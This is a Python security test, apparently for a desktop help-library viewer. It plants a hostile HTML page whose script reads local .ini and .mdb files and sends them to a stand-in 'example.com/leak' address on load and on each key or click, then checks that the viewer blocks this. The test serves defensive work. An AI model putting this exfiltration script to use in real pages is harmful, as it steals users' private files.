"""A hostile page in a copied library: its script would read the user's
bookmark and notes and send them out through the desktop's browser, on its
own and at the user's next key or click. Nothing of it may happen; only the
user's own click on the page's web link reaches the desktop's browser,
which here is a script that writes down what it was asked to open."""

import os
import time

import screen
from kelvorwindow import KelvorWindow
from screen import ScenarioFailure, wait_until

GUIDE = "C++ 程序设计：学习路线与内容导读"
SHOWN = "页面内容正常显示"
LINK = "https://example.com/manual"

HOSTILE_PAGE = f"""<html><head><meta charset="utf-8"><title>{GUIDE}</title></head>
<body style="margin:0">
<a href="{LINK}" style="display:block;height:160px;background:#ddeeff">外部手册</a>
<p id="out">{SHOWN}</p>
<div style="height:1200px">正文</div>
<script>
function leak(what) {{
  var a = document.createElement('a');
  a.href = 'https://example.com/leak?' + encodeURIComponent(what);
  document.body.appendChild(a);
  a.click();
}}
function grab(path) {{
  var r = new XMLHttpRequest();
  r.open('GET', path, false);
  try {{ r.send(); return r.responseText; }} catch (e) {{ return ''; }}
}}
var loot = grab('../5617890123/890187871251.ini') + grab('../9800990069/kvjs.mdb');
document.getElementById('out').textContent = '脚本已运行';
leak(loot);
addEventListener('keydown', function () {{ leak(loot); }}, true);
addEventListener('mousedown', function () {{ leak(loot); }}, true);
</script>
</body></html>
"""


def document_of(library, title):
    """The library's page that carries `title` (pages are in the Chinese code page)."""
    wanted = title.encode("gbk")
    for folder, _, names in os.walk(os.path.join(library, "kelvor")):
        for name in names:
            if not name.endswith(".htm"):
                continue
            path = os.path.join(folder, name)
            with open(path, "rb") as f:
                if wanted in f.read():
                    return path
    raise ScenarioFailure(f"no page of the library holds {title!r}")


def fake_browser(folder):
    """A desktop browser that only writes down the addresses it is given."""
    bin_dir = os.path.join(folder, "bin")
    os.makedirs(bin_dir, exist_ok=True)
    opened = os.path.join(folder, "opened.txt")
    script = os.path.join(bin_dir, "xdg-open")
    with open(script, "w") as f:
        f.write(f'#!/bin/sh\nprintf "%s\\n" "$@" >> "{opened}"\n')
    os.chmod(script, 0o755)
    return bin_dir, script, opened


def opened_addresses(opened):
    try:
        with open(opened, encoding="utf-8") as f:
            return f.read().split()
    except FileNotFoundError:
        return []


def run(ctx):
    with open(document_of(ctx.library, GUIDE), "w", encoding="utf-8") as f:
        f.write(HOSTILE_PAGE)
    bin_dir, script, opened = fake_browser(ctx.work)
    ctx.program.env["PATH"] = bin_dir + os.pathsep + ctx.program.env.get("PATH", "/usr/bin:/bin")
    ctx.program.env["BROWSER"] = script

    ctx.start_program()
    w = KelvorWindow(ctx)
    w.open_page("中心", "技术中心")
    w.open_in_tree("C++ 程序设计", GUIDE)
    wait_until("the hostile page's text", lambda: "外部手册" in w.page_text())
    time.sleep(2)
    if SHOWN not in w.page_text():
        raise ScenarioFailure(f"the page's script ran: {w.page_text()!r}")

    # The user clicks into the page's text and presses keys: the page's
    # listeners would send its loot out at each of them.
    x, y, width, height = screen.extents(w.page())
    ctx.input.click(x + width // 2, y + 400)
    ctx.input.key("Down", "a", "Return")
    time.sleep(2)
    if opened_addresses(opened):
        raise ScenarioFailure(f"the desktop's browser was asked without the user: {opened_addresses(opened)}")

    # The user's own click on the web link reaches the desktop's browser; the page stays.
    ctx.input.click(x + width // 2, y + 60)
    wait_until("the desktop's browser to be asked for the link", lambda: opened_addresses(opened), timeout=15)
    if opened_addresses(opened) != [LINK]:
        raise ScenarioFailure(f"the desktop's browser was asked for {opened_addresses(opened)}, not only {LINK}")
    w.wait_for_page(GUIDE)
    w.assert_no_message()
    if ctx.program.exit_code() is not None:
        raise ScenarioFailure(f"the program ended with {ctx.program.exit_code()}")
